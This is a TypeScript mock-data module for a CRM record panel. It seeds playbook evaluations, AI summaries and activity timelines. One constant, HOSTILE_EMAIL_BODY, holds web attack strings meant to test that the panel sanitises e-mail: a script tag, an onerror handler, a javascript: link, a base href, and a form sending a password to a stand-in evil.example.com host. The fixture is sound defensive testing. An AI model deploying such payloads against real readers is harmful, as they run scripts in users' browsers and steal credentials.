// What the record panel's Signals section reads: the company's insights settings per object, AI summaries,
// playbooks with their evaluations and generation runs, and each record's activity (e-mails, files, meetings,
// calls and tasks) for the heatmap. E-mails are made from the record's id, so a record keeps them between reads.
import type { DemoRecord } from './salesforce.js';

export type InsightsSettings = {
  sobject: string;
  dealInsightsEnabled: boolean;
  dealInsightsFields: string[];
  aiSummaryEnabled: boolean;
  contactRolesEnabled: boolean;
  dealKeyFieldsEnabled: boolean;
  dealKeyFields: string[];
};

export type DemoAiSummary = {
  uid: string;
  sobject: string;
  sobjectId: string;
  status: 'generating' | 'completed' | 'failed';
  summary: string;
  createdAt: string;
  /** Reads left before a generating summary is done. */
  readsLeft: number;
};

/**
 * Evaluations come from two places here: aiEvaluation builds the 'ai' ones, with createdBy null,
 * and seedSignals adds a 'human' one that names its author. An element nobody has evaluated still
 * gets an entry, marked 'incomplete' with an empty value and null dates.
 */
export type DemoPlaybookEvaluation = {
  elementId: string;
  letter: string;
  status: 'completed' | 'partially_completed' | 'incomplete';
  value: string;
  source: 'human' | 'ai';
  createdAt: string | null;
  updatedAt: string | null;
  createdBy: { firstName: string; lastName: string } | null;
  assessment: { recommendation: string | null; signal: string | null } | null;
};

export type DemoPlaybookRun = {
  runUid: string;
  playbookUid: string;
  sobject: string;
  recordId: string;
  elementId: string | null;
  overrideHuman: boolean;
  status: 'running' | 'completed' | 'failed';
  errorMessage: string | null;
  /** Reads left before the run ends. */
  readsLeft: number;
};

/**
 * Apart from playbooks, these are lookup tables whose keys repeat a field of the value, so the two
 * must stay in step: the sobject name for settings, "sobject/recordId" for summaries, runUid for
 * runs.
 */
export type DemoSignals = {
  insightsSettings: Record<string, InsightsSettings>;
  /** By "sobject/recordId". */
  aiSummaries: Record<string, DemoAiSummary>;
  playbooks: { playbookUid: string; name: string; elements: { id: string; name: string; description: string }[] }[];
  /** By record id, then playbook uid. */
  evaluations: Record<string, Record<string, DemoPlaybookEvaluation[]>>;
  runs: Record<string, DemoPlaybookRun>;
};

export const PLAYBOOK_UID = 'meddic';
/**
 * The run seeded below starts from this count plus one, which is 3.
 */
export const RUN_READS = 2;
export const SUMMARY_READS = 2;

/**
 * The order matters, because seedSignals picks a status by position: moving a row changes which
 * elements look completed. The 'economic-buyer' id is also matched literally there, so renaming it
 * loses the human evaluation.
 */
const MEDDIC = [
  ['metrics', 'Metrics', 'The measurable gains the buyer expects from the purchase.'],
  ['economic-buyer', 'Economic buyer', 'The person who signs off the budget.'],
  ['decision-criteria', 'Decision criteria', 'What the buyer will compare the offers on.'],
  ['decision-process', 'Decision process', 'The steps and people between now and a signature.'],
  ['identify-pain', 'Identify pain', 'The problem that makes the purchase urgent.'],
  ['champion', 'Champion', 'Someone inside who sells for us when we are not there.'],
] as const;

/**
 * All four switches start on; what differs per object is the two field lists.
 */
const settings = (sobject: string, fields: string[], keyFields: string[]): InsightsSettings => ({
  sobject,
  dealInsightsEnabled: true,
  dealInsightsFields: fields,
  aiSummaryEnabled: true,
  contactRolesEnabled: true,
  dealKeyFieldsEnabled: true,
  dealKeyFields: keyFields,
});

/**
 * An empty or blank name trims to '', which is falsy and falls through to '?'. "Economic buyer"
 * gives "E".
 */
export const letterOf = (name: string) => name.trim().charAt(0).toUpperCase() || '?';

/** An AI evaluation of an element as a finished run leaves it. */
export function aiEvaluation(element: { id: string; name: string }, at: string, good: boolean): DemoPlaybookEvaluation {
  // A good result has nothing left to advise, so its assessment is null; a partial one carries a
  // recommendation and no signal. seedSignals spreads this object and overrides parts of it, so a
  // field added here also reaches the human and incomplete entries.
  return {
    elementId: element.id,
    letter: letterOf(element.name),
    status: good ? 'completed' : 'partially_completed',
    value: good ? `${element.name}: confirmed on the last call.` : `${element.name}: mentioned, not yet confirmed.`,
    source: 'ai',
    createdAt: at,
    updatedAt: at,
    createdBy: null,
    assessment: good
      ? null
      : { recommendation: `Ask who owns ${element.name.toLowerCase()} on the next call.`, signal: null },
  };
}

/**
 * The state depends on the arguments alone: the same records and now give the same seed, and no
 * clock is read. Each call builds new objects, so changing one seed leaves another untouched.
 */
export function seedSignals(records: readonly DemoRecord[], now: number): DemoSignals {
  // The order of the records decides everything below: which deals stay unevaluated and which one
  // gets the summary and the run.
  const opportunities = records.filter((record) => record.attributes.type === 'Opportunity');
  const playbook = {
    playbookUid: PLAYBOOK_UID,
    name: 'MEDDIC',
    elements: MEDDIC.map(([id, name, description]) => ({ id, name, description })),
  };
  // One timestamp, three days before now, is shared by the evaluations and the seeded summary.
  const at = new Date(now - 3 * 86_400_000).toISOString();
  const evaluations: DemoSignals['evaluations'] = {};
  opportunities.forEach((opportunity, index) => {
    // every third deal has never been evaluated: its badges show the element initials, incomplete
    const evaluated = index % 3 !== 2;
    // For an evaluated deal the six elements come out as completed, partially completed by a
    // human, completed, partially completed, then two incomplete. Records other than opportunities
    // get no entry at all.
    evaluations[opportunity.Id] = {
      [PLAYBOOK_UID]: playbook.elements.map((element, position) => {
        // This test comes first, so an unevaluated deal also skips the human economic buyer below.
        // Positions 4 and 5, identify-pain and champion, stay incomplete on all deals.
        if (!evaluated || position >= 4) {
          return {
            ...aiEvaluation(element, at, false),
            status: 'incomplete' as const,
            value: '',
            createdAt: null,
            updatedAt: null,
            assessment: { recommendation: null, signal: `No ${element.name.toLowerCase()} heard in any meeting yet.` },
          };
        }
        // The spread of a good AI evaluation supplies the dates and a null assessment. The fields
        // after it must stay after it, or the AI status, value and source would win.
        if (element.id === 'economic-buyer') {
          return {
            ...aiEvaluation(element, at, true),
            status: 'partially_completed' as const,
            value: 'The CFO signs; we have not met her yet.',
            source: 'human' as const,
            createdBy: { firstName: 'Dana', lastName: 'Scully' },
          };
        }
        // Position 1 has already returned and 4 and up never get here, so this sees 0, 2 and 3:
        // the first two are good, the last is partial.
        return aiEvaluation(element, at, position % 2 === 0);
      }),
    };
  });
  // The second deal has index 1, so it is an evaluated one. With fewer than two opportunities this
  // is undefined, and both the summary and the running generation are left out.
  const second = opportunities[1];
  const summaries: DemoSignals['aiSummaries'] = {};
  if (second) {
    summaries[`Opportunity/${second.Id}`] = {
      uid: 'summary-seeded',
      sobject: 'Opportunity',
      sobjectId: second.Id,
      status: 'completed',
      summary: summaryText(second),
      createdAt: at,
      readsLeft: 0,
    };
  }
  return {
    insightsSettings: {
      Opportunity: settings(
        'Opportunity',
        [
          'Amount',
          'CloseDate',
          'AccountId',
          'raveza_score__c',
          'raveza_time_in_stage__c',
          'raveza_inactivity__c',
          'raveza_warnings__c',
          'raveza_activities_count__c',
          'raveza_weighted_forecast__c',
          'raveza_reply_rate__c',
        ],
        ['StageName', 'NextStep', 'Account.Industry', 'Opportunity.LeadSource'],
      ),
      Account: settings('Account', ['AnnualRevenue', 'NumberOfEmployees', 'Industry'], ['Industry', 'Type', 'Website']),
      Contact: settings('Contact', ['Title', 'Email', 'AccountId'], ['Title', 'Account.Industry', 'Contact.Phone']),
      Lead: settings('Lead', ['Company', 'Status'], ['Company', 'Email']),
    },
    aiSummaries: summaries,
    playbooks: [playbook],
    evaluations,
    // a generation already running when the deal is opened
    runs: second
      ? {
          'run-seeded': {
            runUid: 'run-seeded',
            playbookUid: PLAYBOOK_UID,
            sobject: 'Opportunity',
            recordId: second.Id,
            elementId: null,
            overrideHuman: false,
            status: 'running',
            errorMessage: null,
            readsLeft: RUN_READS + 1,
          },
        }
      : {},
  };
}

/** The markdown an AI summary of the record reads as; a script tag in it stays text. */
export function summaryText(record: DemoRecord): string {
  const stage = typeof record.StageName === 'string' ? record.StageName : 'an open stage';
  // The type check, unlike a truthiness check, keeps a zero amount as "$0". The fixed locale makes
  // 125000 read "$125,000" whatever the host's language.
  const amount = typeof record.Amount === 'number' ? `$${record.Amount.toLocaleString('en-US')}` : 'no amount yet';
  return [
    '## Where the deal stands',
    `**${record.Name}** is in *${stage}* with ${amount} on the table.`,
    '',
    '## Next steps',
    '- Confirm the budget owner before the next call',
    '- Send the security questionnaire back',
    '- Book the technical review with the champion',
    '',
    'Raw markup such as <script>window.__summaryScript = 1</script> is shown as text.',
  ].join('\n');
}

const DAY = 86_400_000;

/**
 * Turns an id and a purpose into a repeatable number from 0 up to but not including 1, in place of
 * Math.random, so a record keeps its figures between reads. A different purpose gives the same
 * record an independent-looking figure.
 */
function figure(id: string, purpose: string): number {
  let hash = 2166136261;
  // Math.imul keeps the product to 32 bits; a plain multiplication would pass the range where
  // doubles are exact and lose low bits.
  for (const char of `${id}:${purpose}`) hash = Math.imul(hash ^ char.charCodeAt(0), 16777619);
  // The hash may be negative after the signed arithmetic, so >>> 0 makes it unsigned before it is
  // scaled.
  return (hash >>> 0) / 2 ** 32;
}

/** An e-mail whose body tries everything a sender could: the reader must stay safe. */
export const HOSTILE_EMAIL_BODY = [
  '<p>Hi, the pricing you asked for is below.</p>',
  '<script>window.__hostileEmailRan = true; alert("script")</script>',
  '<img src="x" onerror="window.__hostileEmailRan = true; alert(\'onerror\')">',
  '<p><a href="javascript:window.__hostileEmailRan = true">Open the price list</a></p>',
  '<form action="https://evil.example.com/steal"><input name="password"><button>Send</button></form>',
  '<base href="https://evil.example.com/">',
  '<p><a href="https://pricing.example.com/top" target="_top">Pricing page</a></p>',
  '<p><A HREF="https://pricing.example.com/capitals">Capital letters link</A></p>',
].join('\n');

type ActivityEntry = { date: string; values: Record<string, unknown> };
type ActivityRow = { type: string; label: string; content: ActivityEntry[] };

/**
 * Sets the order of the rows in the panel's answer. The first item of each pair must match a key
 * of content in activityOf, or that row comes out empty and is dropped.
 */
const ROW_LABELS: readonly (readonly [string, string])[] = [
  ['emails_sent', 'Emails sent'],
  ['emails_received', 'Emails received'],
  ['files', 'Files exchanged'],
  ['meeting', 'Meetings'],
  ['call', 'Calls'],
  ['task', 'Tasks'],
];

const recordChip = (record: DemoRecord | undefined) =>
  record ? { Id: record.Id, Name: record.Name, attributes: record.attributes } : null;

/** A record's activity by type; types without any entry are left out. */
export function activityOf(records: readonly DemoRecord[], record: DemoRecord, now: number): ActivityRow[] {
  // Lets relatedOf resolve a WhatId or WhoId without scanning the records again.
  const byId = new Map(records.map((entry) => [entry.Id, entry]));
  const contact = records.find(
    (entry) => entry.attributes.type === 'Contact' && (entry.AccountId === record.AccountId || entry.Id === record.Id),
  );
  const person = contact
    ? { name: contact.Name, address: `${String(contact.Name).toLowerCase().replace(/\W+/g, '.')}@example.com` }
    : { name: 'Buyer', address: 'buyer@example.com' };
  // Fixing the UTC hour makes the time of day independent of now, so reads on the same UTC day
  // give identical dates.
  const weeksAgo = (weeks: number, hour = 10) => {
    const date = new Date(now - weeks * 7 * DAY);
    date.setUTCHours(hour, 0, 0, 0);
    return date.toISOString();
  };
  // The attachment key is absent when there is no file, which the files filter below relies on.
  // The sent flag swaps sender and recipient.
  const email = (subject: string, body: string, at: string, sent: boolean, attachment?: string) => ({
    date: at,
    values: {
      name: subject,
      title: subject,
      message: body,
      ...(attachment ? { attachment: { name: attachment } } : {}),
      nativeContent: sent
        ? { from: 'You', fromAddress: 'you@raveza.example', to: person.name, toAddress: person.address }
        : { from: person.name, fromAddress: person.address, to: 'You', toAddress: 'you@raveza.example' },
    },
  });
  // Shifts all of the record's e-mails by 0, 1 or 2 whole weeks: a figure of 0.7 gives 2.1, so 2.
  // The gaps between the e-mails stay the same.
  const spread = Math.floor(figure(record.Id, 'weeks') * 3);
  // The first two share a day, at 9 and 15 UTC, so one day holds two entries.
  const sent = [
    email('Agenda for Thursday', '<p>Here is the agenda for <b>Thursday</b>.</p>', weeksAgo(1 + spread, 9), true),
    email(
      'Follow-up on the demo',
      '<p>Thanks for your time today.</p>',
      weeksAgo(1 + spread, 15),
      true,
      'demo-slides.pdf',
    ),
    email('Proposal draft', '<p>The draft proposal is attached.</p>', weeksAgo(5 + spread), true, 'proposal.pdf'),
  ];
  // The reply to the proposal sits at four weeks plus the shift, one week after the draft it
  // answers.
  const received = [
    email('Quarterly pricing update', HOSTILE_EMAIL_BODY, weeksAgo(2 + spread), false),
    email('Re: Proposal draft', '<p>We will review it with <i>legal</i>.</p>', weeksAgo(4 + spread), false),
  ];
  // A file entry is a copy of its e-mail with the name replaced by the attachment's, so it keeps
  // the date and message. The name must follow the spread, or the subject would win. The cast is
  // needed because values are typed unknown.
  const files = [...sent, ...received]
    .filter((entry) => entry.values.attachment)
    .map((entry) => ({
      date: entry.date,
      values: { ...entry.values, name: (entry.values.attachment as { name: string }).name },
    }));
  const related = (entry: DemoRecord) => entry.WhatId === record.Id || entry.WhoId === record.Id;
  // An id that is missing or not among the records gives a null chip, and the label is then
  // undefined.
  const relatedOf = (entry: DemoRecord) => {
    const what = typeof entry.WhatId === 'string' ? byId.get(entry.WhatId) : undefined;
    const who = typeof entry.WhoId === 'string' ? byId.get(entry.WhoId) : undefined;
    return {
      Who: recordChip(who),
      relatedRecord: recordChip(what),
      relatedRecordLabel: what ? `Related ${what.attributes.type.toLowerCase()}` : undefined,
    };
  };
  const meetings = records
    .filter((entry) => entry.attributes.type === 'Event' && related(entry))
    .map((entry) => ({
      date: String(entry.StartDateTime),
      values: {
        name: entry.Subject,
        nativeContent: {
          id: entry.Id,
          Subject: entry.Subject,
          StartDateTime: entry.StartDateTime,
          EndDateTime: entry.EndDateTime,
          Location: entry.Location,
          stageName: record.StageName ?? null,
          Description: entry.Description,
          ...relatedOf(entry),
        },
      },
    }));
  const tasks = records.filter((entry) => entry.attributes.type === 'Task' && related(entry));
  // ActivityDate is joined to a fixed 09:00 UTC to give tasks a full timestamp like the other
  // entries.
  const taskEntry = (entry: DemoRecord) => ({
    date: `${String(entry.ActivityDate)}T09:00:00.000Z`,
    values: {
      name: entry.Subject,
      message: entry.Description,
      nativeContent: {
        id: entry.Id,
        Subject: entry.Subject,
        StartDateTime: `${String(entry.ActivityDate)}T09:00:00.000Z`,
        Status: entry.Status,
        Priority: entry.Priority,
        Description: entry.Description,
        ...relatedOf(entry),
      },
    },
  });
  // The two task filters are exact opposites, so a related task lands in one row and not both; a
  // task without a Type counts as a task.
  const content: Record<string, ActivityEntry[]> = {
    emails_sent: sent,
    emails_received: received,
    files,
    meeting: meetings,
    call: tasks.filter((entry) => entry.Type === 'Call').map(taskEntry),
    task: tasks.filter((entry) => entry.Type !== 'Call').map(taskEntry),
  };
  return ROW_LABELS.map(([type, label]) => ({ type, label, content: content[type] ?? [] })).filter(
    (row) => row.content.length > 0,
  );
}
